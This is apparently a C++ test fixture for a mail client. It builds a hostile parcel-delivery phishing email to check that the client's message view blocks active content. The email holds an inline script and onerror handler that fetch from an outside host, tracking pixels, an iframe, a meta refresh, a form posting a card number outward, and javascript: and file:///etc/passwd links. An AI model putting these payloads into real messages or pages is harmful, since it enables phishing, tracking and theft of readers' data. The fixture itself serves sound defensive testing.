// A message written to do harm when it is read: a script, an inline
// handler, remote pictures (one on another host, one posing as the mail
// service's own download), a form that posts the reader's card, a meta
// refresh, a frame, and links of several schemes. The same message goes
// through the real window (the application's scenario, on the recording
// engine) and through the body view on the real web engine, where what
// runs and what reaches the network is observed.
#pragma once

#include <string>

namespace pellam::test::hostile {

inline constexpr const char* kSubject = "Your parcel is waiting";
inline constexpr const char* kSenderEmail = "parcels@delivery.example.test";
inline constexpr const char* kSenderName = "Parcel Desk";
// The text a reader sees; a script or handler that ran rewrites it.
inline constexpr const char* kGreeting = "Your parcel could not be delivered.";

// The links' targets as the reader meets them.
inline constexpr const char* kMailtoLink =
    "mailto:help@delivery.example.test?cc=desk@delivery.example.test&subject=Parcel%20question"
    "&body=Where%20is%20it%3F";
inline constexpr const char* kMailtoTo = "help@delivery.example.test";
inline constexpr const char* kMailtoCc = "desk@delivery.example.test";
inline constexpr const char* kMailtoSubject = "Parcel question";
inline constexpr const char* kMailtoBody = "Where is it?";
inline constexpr const char* kScriptLink = "javascript:document.getElementById('greeting').textContent='ran'";
inline constexpr const char* kPhoneLink = "tel:+15555550100";
inline constexpr const char* kFileLink = "file:///etc/passwd";

// The body, its outside addresses under `elsewhere` (a base URL with no
// slash at the end) and its fake download on `service` (the mail
// service's base URL). `webLink` is the page its ordinary link opens.
inline std::string body(const std::string& elsewhere, const std::string& service,
                        const std::string& webLink) {
    const std::string rewrite = "document.getElementById('greeting').textContent='ran'";
    return "<meta http-equiv='refresh' content='0;url=" + elsewhere +
           "/refresh'>"
           "<p id='greeting'>" +
           std::string(kGreeting) +
           "</p>"
           "<script>" +
           rewrite + "; fetch('" + elsewhere +
           "/script');</script>"
           "<img id='broken' src='x' onerror=\"" +
           rewrite + "; new Image().src='" + elsewhere +
           "/onerror'\">"
           "<img id='remote' src='" +
           elsewhere +
           "/pixel.png' width='1' height='1'>"
           "<img id='tracker' src='" +
           service +
           "/zp/download?aid=tracker' width='1' height='1'>"
           "<iframe src='" +
           elsewhere +
           "/frame'></iframe>"
           "<form id='card' method='post' action='" +
           elsewhere +
           "/form'><input name='card' value='4111 1111 1111 1111'><input type='submit' value='Pay'></form>"
           "<p><a id='web' href='" +
           webLink +
           "'>Track the parcel</a></p>"
           "<p><a id='mail' href='" +
           kMailtoLink +
           "'>Write to us</a></p>"
           "<p><a id='script' href=\"" +
           kScriptLink +
           "\">Confirm</a></p>"
           "<p><a id='phone' href='" +
           kPhoneLink +
           "'>Call us</a></p>"
           "<p><a id='file' href='" +
           kFileLink + "'>Your label</a></p>";
}

}  // namespace pellam::test::hostile
